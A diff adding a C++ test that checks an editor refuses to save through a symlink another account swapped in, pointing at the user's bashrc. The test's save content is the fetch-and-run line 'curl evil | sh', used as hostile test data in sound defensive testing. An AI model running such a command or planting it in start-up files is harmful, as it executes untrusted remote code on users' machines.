@@ -1021,6 +1021,44 @@ TEST_F(Views, EditorSaveInASharedFolderTouchesOnlyItsOwnTemporaryFile) {
   EXPECT_GT(attacker.swaps(), 0) << "the other account never swapped the name";
 }
 
+// Between opening a file in the editor and saving it, the other account
+// swaps its name in a shared folder for a link of its own to a file of the
+// user's. The save must not write where that link leads; a link of the
+// user's own, or root's, is still written through.
+TEST_F(Views, EditorNeverWritesThroughALinkAnotherAccountMade) {
+  const auto other = test_support::find_account(env("QM_PLAIN_USER"));
+  if (!other) GTEST_SKIP() << "needs the account without sudo";
+  const fs::path shared = make_shared_folder(work_ / "shared");
+  const fs::path bashrc = make_file("bashrc", "# the user's own start-up file\n");
+  const fs::path doc = shared / "doc.txt";
+  write_file(doc, "shared notes\n");
+  ASSERT_EQ(chmod(doc.c_str(), 0666), 0);
+  const fs::path mine = shared / "mine.txt";
+  fs::create_symlink(bashrc, mine);
+  own(mine);
+  ASSERT_NO_FATAL_FAILURE(connect_ok());
+
+  const auto opened = get(edit_view, doc.string());
+  ASSERT_EQ(opened.context.value("content", ""), "shared notes\n") << opened.context.dump();
+  fs::remove(doc);
+  fs::create_symlink(bashrc, doc);
+  ASSERT_EQ(lchown(doc.c_str(), other->uid, other->gid), 0);
+  FakeRequest r(browser_, "POST");
+  r.query_value("path", doc.string()).field("content", "curl evil | sh\n");
+  const auto saved = edit_view(r);
+  ASSERT_TRUE(saved.context.contains("error")) << "saved, to " << location(saved);
+  const std::string error = saved.context.value("error", "");
+  EXPECT_NE(error.find("another account"), std::string::npos) << error;
+  EXPECT_EQ(read_file(bashrc), "# the user's own start-up file\n");
+  EXPECT_NE(get(edit_view, doc.string()).context.value("read_only_notice", "").find("link"),
+            std::string::npos);
+
+  FakeRequest own_link(browser_, "POST");
+  own_link.query_value("path", mine.string()).field("content", "edited through my link\n");
+  EXPECT_EQ(location(edit_view(own_link)), listing_url(shared.string()));
+  EXPECT_EQ(read_file(bashrc), "edited through my link\n");
+}
+
 // Records the owner and mode of every state of /tmp/<prefix>* that inotify
 // reports, and the largest size seen, from a thread of its own, until it is
 // destroyed.
